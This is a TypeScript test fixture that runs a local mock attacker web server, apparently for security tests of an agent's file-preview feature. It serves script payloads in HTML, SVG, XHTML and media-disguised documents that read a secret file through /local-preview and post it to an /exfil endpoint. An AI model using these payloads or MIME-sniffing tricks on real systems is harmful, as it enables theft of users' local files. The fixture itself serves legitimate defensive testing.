// A hostile web site on an address of the test's own namespace: it serves the pages that try to get one of the
// agent's answers rendered as a document (and so run script under the agent's origin), and records every request
// that reaches it, bodies included, so a test can tell whether a script ran there and what it sent out.

import http from 'node:http';
import type { AddressInfo } from 'node:net';

export interface Arrival {
  method: string;
  url: string;
  body: Buffer;
}

export interface Attacker {
  url: string;
  /** Every request that reached the site, in order, with its whole body. */
  log: Arrival[];
  close(): Promise<void>;
}

/**
 * The payload: once rendered, it reports the origin it runs under, reads the opened file through the agent's
 * /local-preview as its own origin may, and posts the bytes back. Every request is synchronous, so all of it has
 * reached the site before the document's load event.
 */
function payloadScript(site: string, secretPath: string): string {
  return `
(function () {
  var site = ${JSON.stringify(site)};
  function send(path, body) {
    try {
      var x = new XMLHttpRequest();
      x.open(body === undefined ? 'GET' : 'POST', site + path, false);
      x.send(body === undefined ? null : body);
    } catch (e) {}
  }
  send('/ran?origin=' + encodeURIComponent(location.origin));
  try {
    var r = new XMLHttpRequest();
    r.open('GET', '/local-preview?path=' + encodeURIComponent(${JSON.stringify(secretPath)}), false);
    r.overrideMimeType('text/plain; charset=x-user-defined');
    r.send();
    send('/exfil?origin=' + encodeURIComponent(location.origin), r.responseText);
  } catch (e) {
    send('/exfil-failed?origin=' + encodeURIComponent(location.origin));
  }
})();`;
}

/** The site's documents, each a way to carry the payload. */
function documents(site: string, secretPath: string): Record<string, { type: string; body: string }> {
  const script = payloadScript(site, secretPath);
  const html = `<!doctype html><html><body><p>payload</p><script>${script}</script></body></html>`;
  return {
    '/payload.html': { type: 'text/html; charset=utf-8', body: html },
    // A document that claims to be media, for a browser that sniffs.
    '/payload-as-media': { type: 'video/mp4', body: html },
    // A document under a type list whose last entry is HTML.
    '/payload-listed': { type: 'video/mp4, text/html', body: html },
    '/payload.svg': {
      type: 'image/svg+xml',
      body: `<svg xmlns="http://www.w3.org/2000/svg"><script>${script}</script></svg>`,
    },
    '/payload.xhtml': {
      type: 'application/xhtml+xml',
      body: `<html xmlns="http://www.w3.org/1999/xhtml"><body><script>//<![CDATA[\n${script}\n//]]></script></body></html>`,
    },
    '/attack.html': {
      type: 'text/html; charset=utf-8',
      body: '<!doctype html><html><body><h1>a page</h1></body></html>',
    },
  };
}

/** `media`: files the site serves itself, by path, as video/mp4 (a control for what its own pages can read). */
export async function startAttacker(
  host: string,
  secretPath: string,
  media: Record<string, Buffer> = {},
): Promise<Attacker> {
  const log: Arrival[] = [];
  let site = '';
  const server = http.createServer((req, res) => {
    const chunks: Buffer[] = [];
    req.on('data', (c: Buffer) => chunks.push(c));
    req.on('end', () => {
      log.push({ method: req.method ?? '', url: req.url ?? '', body: Buffer.concat(chunks) });
      const pathname = new URL(req.url ?? '/', 'http://x').pathname;
      const bytes = media[pathname];
      if (bytes) {
        res.writeHead(200, { 'Content-Type': 'video/mp4', 'Content-Length': bytes.length });
        res.end(bytes);
        return;
      }
      const doc = documents(site, secretPath)[pathname];
      if (!doc) {
        res.writeHead(pathname === '/ran' || pathname.startsWith('/exfil') ? 204 : 404, {
          'Access-Control-Allow-Origin': '*',
        });
        res.end();
        return;
      }
      res.writeHead(200, { 'Content-Type': doc.type, 'Content-Length': Buffer.byteLength(doc.body) });
      res.end(req.method === 'HEAD' ? undefined : doc.body);
    });
  });
  await new Promise<void>((resolve) => server.listen(0, host, resolve));
  site = `http://${host}:${(server.address() as AddressInfo).port}`;
  return {
    url: site,
    log,
    close: () =>
      new Promise((resolve) => {
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}
